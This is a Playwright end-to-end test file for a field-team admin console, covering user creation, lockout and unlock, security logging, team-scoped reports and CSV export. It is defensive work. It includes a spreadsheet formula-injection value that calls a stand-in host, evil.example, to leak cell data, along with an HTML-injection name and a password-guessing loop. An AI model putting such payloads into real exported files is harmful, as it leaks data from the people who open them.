import AxeBuilder from '@axe-core/playwright';
import { DEMO_ADMIN_MOBILE, DEMO_LEADER_MOBILE, DEMO_MEMBER_MOBILES } from '../../server/db/demo';
import { REPORTS } from '../../server/routes/console/reports';
import { asExported, consoleSignIn, exportedCsv, shownRows } from '../console-helpers';
import { test, expect } from '../real-harness';
import { signInOnScreen } from '../signin';

test.use({ viewport: { width: 1360, height: 900 } });

async function noSeriousViolations(page: import('@playwright/test').Page) {
  const { violations } = await new AxeBuilder({ page }).analyze();
  const bad = violations.filter((v) => v.impact === 'serious' || v.impact === 'critical');
  expect(bad.map((v) => `${v.id}: ${v.nodes.map((n) => n.target.join(' ')).join(', ')}`)).toEqual([]);
}

test('an administrator adds a user who then signs in on the phone, and unlocks a locked number', async ({
  real,
  page,
  browser,
}) => {
  await consoleSignIn(page, real.url, DEMO_ADMIN_MOBILE, real.demo.password);
  await expect(page.getByRole('heading', { name: /^Today/ })).toBeVisible();
  await expect(page.locator('.uplot canvas')).toBeVisible();
  await expect(page.getByRole('row', { name: /Priya Sharma/ })).toBeVisible();
  await noSeriousViolations(page);
  await page.getByRole('link', { name: 'People' }).click();
  await expect(page.getByRole('cell', { name: 'Priya Sharma', exact: true }).first()).toBeVisible();
  await noSeriousViolations(page);

  await page.getByLabel('Mobile number (10 digits)').fill('9000000077');
  await page.getByLabel('Name', { exact: true }).fill('Nisha <b>New</b>');
  await page.getByLabel('Role', { exact: true }).selectOption('member');
  await page.getByLabel('Team leader', { exact: true }).selectOption({ label: 'Priya Sharma' });
  await page.getByRole('button', { name: 'Add user' }).click();
  const secret = page.locator('#once_secret');
  const password = (await secret.textContent()) ?? '';
  expect(password).toMatch(/^[A-Za-z0-9]{12}$/);
  await page.getByRole('button', { name: 'Done' }).click();
  await expect(secret).toHaveCount(0);
  // The name is shown as it was typed, as text.
  await expect(page.getByRole('cell', { name: 'Nisha <b>New</b>', exact: true })).toBeVisible();

  const phone = await browser.newContext({ viewport: { width: 390, height: 780 } });
  const phonePage = await phone.newPage();
  await phonePage.goto(real.appUrl);
  await signInOnScreen(phonePage, '9000000077', password);
  await phone.close();

  // Five wrong passwords lock the number; the console shows it and unlocks it.
  for (let i = 0; i < 5; i++) {
    await page.request.post(`${real.url}/admin/api/sign_in`, {
      data: { mobile: DEMO_MEMBER_MOBILES[1], pass: 'wrong-pass' },
    });
  }
  await page.reload();
  await page.getByRole('link', { name: 'People' }).click();
  const kavya = page.getByRole('row', { name: /Kavya Nair/ });
  await expect(kavya).toContainText('Locked');
  await kavya.getByRole('button', { name: 'Unlock Kavya Nair' }).click();
  await expect(kavya).not.toContainText('Locked');
  const answer = await page.request.post(`${real.url}/b/omba/Serv_rovana_v1/login`, {
    form: { mobile: DEMO_MEMBER_MOBILES[1], pass: real.demo.password },
  });
  expect((await answer.json()).status).toBe('success');

  await page.getByRole('link', { name: 'Shifts and lists' }).click();
  await page.locator('#shifts_name').fill('Night');
  await page.locator('#shifts_start').fill('22:00');
  await page.locator('#shifts_end').fill('06:00');
  await page.getByRole('button', { name: 'Add shift' }).click();
  await expect(page.getByRole('row', { name: /Night 22:00 06:00 In use/ })).toBeVisible();
  await noSeriousViolations(page);

  // The changes are in the security log with who made them.
  await page.getByRole('link', { name: 'Security log' }).click();
  await expect(page.getByRole('row', { name: /Meera Iyer sign in unlocked .*Kavya Nair/ })).toBeVisible();
  await expect(page.getByRole('row', { name: /Meera Iyer user added .*Nisha/ })).toBeVisible();

  await page.getByRole('button', { name: 'Sign out' }).click();
  await expect(page.getByText('You have signed out.')).toBeVisible();
});

test('a section opened while the one before is still loading stays on the page', async ({ real, page }) => {
  // The Today screen that signing in opens is answered only once People is drawn: it must not come
  // back over People.
  let peopleDrawn!: () => void;
  const drawn = new Promise<void>((resolve) => (peopleDrawn = resolve));
  await page.route('**/admin/api/today', async (route) => {
    const response = await route.fetch();
    await drawn;
    await route.fulfill({ response });
  });
  await consoleSignIn(page, real.url, DEMO_LEADER_MOBILE, real.demo.password);
  await page.getByRole('link', { name: 'People' }).click();
  await expect(page.getByRole('heading', { name: 'People' })).toBeVisible();
  const todayFinished = page.waitForEvent('requestfinished', (r) => r.url().endsWith('/admin/api/today'));
  peopleDrawn();
  await todayFinished;
  // The page's own handling of the late answer runs in the tasks queued before this one.
  await page.evaluate(() => new Promise((resolve) => setTimeout(resolve)));
  await expect(page.getByRole('heading', { name: /^Today/ })).toHaveCount(0);
  await expect(page.getByRole('heading', { name: 'People' })).toBeVisible();
});

test('a member is refused with a message', async ({ real, page }) => {
  await consoleSignIn(page, real.url, DEMO_MEMBER_MOBILES[0], real.demo.password);
  await expect(page.getByRole('alert')).toHaveText(/for team leaders and administrators/);
  await noSeriousViolations(page);
});

test('a leader sees only their team; every report is filtered and its CSV holds exactly the rows shown', async ({
  real,
  page,
}) => {
  // Rahul moves to a second team, so the leader's reports must leave him out.
  await consoleSignIn(page, real.url, DEMO_ADMIN_MOBILE, real.demo.password);
  await page.getByRole('link', { name: 'People' }).click();
  await page.getByLabel('Mobile number (10 digits)').fill('9000000088');
  await page.getByLabel('Name', { exact: true }).fill('Omar Other');
  await page.getByLabel('Role', { exact: true }).selectOption('leader');
  await page.getByRole('button', { name: 'Add user' }).click();
  await page.getByRole('button', { name: 'Done' }).click();
  await page.getByLabel('Team leader of Rahul Verma').selectOption({ label: 'Omar Other' });
  await expect(page.getByRole('row', { name: /Rahul Verma/ })).toContainText('Omar Other');
  await page.getByRole('button', { name: 'Sign out' }).click();

  // A member types customer names that a spreadsheet would run as formulas.
  const login = await page.request.post(`${real.url}/b/omba/Serv_rovana_v1/login`, {
    form: { mobile: DEMO_MEMBER_MOBILES[0], pass: real.demo.password },
  });
  const session = String((await login.json()).session_id);
  const formulas = ['=HYPERLINK("https://evil.example/?d="&A1,"Details")', '-5 units'];
  for (const companyname of formulas) {
    const added = await page.request.post(`${real.url}/b/omba/Serv_rovana_v1/create_customer`, {
      form: {
        session,
        companyname,
        sector: 'Retail',
        comp_email: 'a@b.example',
        cont_person: 'Carl',
        ctype: 'New',
      },
    });
    expect(await added.json()).toMatchObject({ message: `Company ${companyname} added.` });
  }

  await consoleSignIn(page, real.url, DEMO_LEADER_MOBILE, real.demo.password);
  await page.getByRole('link', { name: 'People' }).click();
  await expect(page.getByRole('cell', { name: 'Arjun Mehta', exact: true })).toBeVisible();
  await expect(page.getByText('Rahul Verma')).toHaveCount(0);
  await expect(page.getByRole('link', { name: 'Security log' })).toHaveCount(0);

  const from = new Date(Date.now() - 40 * 86_400_000).toISOString().slice(0, 10);
  // The company's day may already be the browser's tomorrow.
  const to = new Date(Date.now() + 2 * 86_400_000).toISOString().slice(0, 10);
  for (const report of [
    'attendance',
    'visits',
    'requirements',
    'expenses',
    'expense_totals',
    'evaluations',
    'customers',
  ]) {
    await page.goto(`${real.url}/admin/#/reports/${report}`);
    await expect(page.locator('#report_table table')).toBeVisible();
    await page.locator('#filter_from').fill(from);
    await page.locator('#filter_to').fill(to);
    // One page holds every filtered row, so the file can be compared with the table whole.
    await page.getByLabel('Rows per page').selectOption('200');
    await page.getByRole('button', { name: 'Show', exact: true }).click();
    await expect(page.locator('#report_table caption')).toContainText(/of [1-9]/);
    await expect(page.getByText('Page 1 of 1')).toBeVisible();
    const shown = await shownRows(page);
    if (report === 'customers') {
      // A customer shows when its creator or its assignee is in the team.
      expect(shown.filter((r) => r[6] === 'Rahul Verma' && r[7] === 'Rahul Verma')).toEqual([]);
    } else expect(JSON.stringify(shown)).not.toContain('Rahul Verma');
    const csv = await exportedCsv(page);
    expect(csv.bom).toBe(true);
    expect(csv.name).toMatch(new RegExp(`^${report}-`));
    // The customers table starts with its choice boxes, which the file does not hold.
    const table = report === 'customers' ? shown.map((r) => r.slice(1)) : shown;
    expect(csv.rows).toEqual(asExported(table, REPORTS[report]!.columns));
    if (report === 'customers') {
      // The table shows the names as typed; the file keeps them text.
      for (const name of formulas) {
        expect(table.some((r) => r[0] === name)).toBe(true);
        expect(csv.rows.some((r) => r[0] === `'${name}`)).toBe(true);
      }
    }
    if (report === 'attendance') await noSeriousViolations(page);
    if (report === 'evaluations')
      await expect(page.getByRole('heading', { name: 'Average score over time' })).toBeVisible();
  }

  // Narrowed to one member, the file narrows with the table. The report's opening load is answered
  // only after the narrowed one: its rows must not come back over the narrowed table.
  let narrowedAnswered!: () => void;
  const narrowed = new Promise<void>((resolve) => (narrowedAnswered = resolve));
  let opening = true;
  let finished = 0;
  await page.route('**/reports/attendance', async (route) => {
    const response = await route.fetch();
    if (opening) {
      opening = false;
      await narrowed;
      await route.fulfill({ response });
    } else {
      await route.fulfill({ response });
      narrowedAnswered();
    }
  });
  page.on('requestfinished', (r) => {
    if (r.url().endsWith('/reports/attendance')) finished += 1;
  });
  await page.goto(`${real.url}/admin/#/reports/attendance`);
  await page.locator('#filter_from').fill(from);
  await page.getByLabel('Member').selectOption({ label: 'Kavya Nair' });
  await page.getByRole('button', { name: 'Show', exact: true }).click();
  await expect.poll(() => finished).toBe(2);
  // The page's own handling of the later answer runs in the tasks queued before this one.
  await page.evaluate(() => new Promise((resolve) => setTimeout(resolve)));
  await page.unroute('**/reports/attendance');
  await expect(page.locator('#report_table caption')).toContainText(/of [1-9]/);
  const shown = await shownRows(page);
  expect(new Set(shown.slice(1).map((r) => r[1]))).toEqual(new Set(['Kavya Nair']));
  expect((await exportedCsv(page)).rows).toEqual(asExported(shown, REPORTS.attendance!.columns));

  // A leader's request for the other team is refused by the service.
  const consoleSession = await page.evaluate(() => sessionStorage.getItem('rovana.console.session'));
  const other = await page.request.post(`${real.url}/admin/api/reports/attendance`, {
    headers: { authorization: `Bearer ${consoleSession}` },
    data: { team: '6' },
  });
  expect((await other.json()).status).toBe('error');
});
